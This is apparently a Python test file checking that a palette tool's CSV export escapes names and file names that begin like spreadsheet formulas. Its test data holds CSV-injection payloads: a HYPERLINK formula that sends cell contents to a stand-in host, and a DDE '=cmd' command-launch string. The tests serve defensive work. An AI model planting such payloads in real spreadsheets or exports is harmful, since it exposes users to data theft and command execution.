"""tintavo-mix --csv never writes a field that a spreadsheet would evaluate: a name or a file
name that starts as a formula does (=, +, -, @, a tab) is written with an apostrophe first,
inside its quotes, which makes it text.

Environment: TINTAVO_MIX (the program).
"""

import csv
import io
import os
import subprocess
import tempfile
import unittest

MIX = os.environ["TINTAVO_MIX"]

# A name in a palette, and the CSV field it must come out as.
NAMES = [
    (
        '=HYPERLINK("http://example.invalid/?x="&A1,"click")',
        '\'=HYPERLINK("http://example.invalid/?x="&A1,"click")',
    ),
    ("=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"),
    ("+1+2", "'+1+2"),
    ("-3+4", "'-3+4"),
    ("@SUM(A1:A2)", "'@SUM(A1:A2)"),
    ("Burnt orange", "Burnt orange"),
    ("Cost=1", "Cost=1"),  # only the first character counts
    ("'quoted", "'quoted"),
    ("-", "-"),  # a sign alone is no formula
]


def run(*arguments, cwd=None, input=None):
    return subprocess.run(
        [MIX, *arguments],
        input=input,
        capture_output=True,
        cwd=cwd,
        timeout=30,
        env=dict(os.environ, LC_ALL="C.UTF-8"),
    )


def records(output):
    return list(csv.reader(io.StringIO(output.decode("utf-8"), newline="")))


class CsvFieldsAreNeverFormulas(unittest.TestCase):
    def test_names_of_a_palette(self):
        palette = "GIMP Palette\nName: Hostile\n" + "".join(f"10 20 30\t{name}\n" for name, _ in NAMES)
        with tempfile.NamedTemporaryFile("w", suffix=".gpl", encoding="utf-8") as file:
            file.write(palette)
            file.flush()
            for form in (["--csv"], ["--csv", "--paints", "acrylics"]):
                with self.subTest(form=form):
                    result = run(*form, file.name)
                    self.assertEqual((result.returncode, result.stderr), (0, b""))
                    self.assertEqual(
                        [record[0] for record in records(result.stdout)[1:]], [safe for _, safe in NAMES]
                    )
                    # The apostrophe is inside the quotes, and the quotes of the name are doubled.
                    self.assertIn(
                        b'\r\n"\'=HYPERLINK(""http://example.invalid/?x=""&A1,""click"")",#0A141E,',
                        result.stdout,
                    )

    def test_read_back_as_a_palette(self):
        # The CSV is a palette too: read again, its records give the names as they were, and
        # the same CSV, byte for byte, with the real paints' columns or without.
        palette = "GIMP Palette\nName: Hostile\n" + "".join(f"10 20 30\t{name}\n" for name, _ in NAMES)
        with tempfile.TemporaryDirectory() as folder:
            with open(os.path.join(folder, "hostile.gpl"), "w", encoding="utf-8") as file:
                file.write(palette)
            for form in (["--csv"], ["--csv", "--paints", "acrylics"]):
                with self.subTest(form=form):
                    first = run(*form, "hostile.gpl", cwd=folder)
                    with open(os.path.join(folder, "recipes.csv"), "wb") as file:
                        file.write(first.stdout)
                    again = run(*form, "recipes.csv", cwd=folder)
                    self.assertEqual((again.returncode, again.stderr), (0, b""))
                    self.assertEqual(again.stdout, first.stdout)
                    names = run("--json", "recipes.csv", cwd=folder).stdout.decode("utf-8")
                    self.assertIn('"name":"=cmd|\' /C calc\'!A0"', names)

    def test_file_names(self):
        names = ["=1+1.gpl", "+x.gpl", "-x.gpl", "@x.gpl", "\tx.gpl", "plain.gpl"]
        with tempfile.TemporaryDirectory() as folder:
            for name in names:
                with open(os.path.join(folder, name), "w", encoding="utf-8") as file:
                    file.write("GIMP Palette\n1 2 3\tgrey\n")
            result = run("--csv", "--", *names, "-", cwd=folder, input=b"#FF8000\n")
        self.assertEqual((result.returncode, result.stderr), (0, b""))
        files = [record[0] for record in records(result.stdout)[1:]]
        self.assertEqual(files, ["'=1+1.gpl", "'+x.gpl", "'-x.gpl", "'@x.gpl", "'\tx.gpl", "plain.gpl", "-"])


if __name__ == "__main__":
    unittest.main()
